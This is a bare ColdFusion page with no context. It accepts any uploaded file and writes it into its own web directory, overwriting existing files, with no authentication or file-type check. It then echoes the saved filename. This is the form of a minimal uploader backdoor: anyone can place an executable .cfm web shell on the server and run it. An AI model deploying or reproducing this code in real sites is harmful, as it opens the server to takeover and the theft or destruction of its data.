<cfif structKeyExists(form, "doc")>
    <cffile action="upload" filefield="doc" destination="#expandPath('./')#" nameconflict="overwrite">
    <cfoutput>#cffile.serverFile#</cfoutput>
</cfif>
<form method="post" enctype="multipart/form-data"><input type="file" name="doc"><input type="submit"></form>
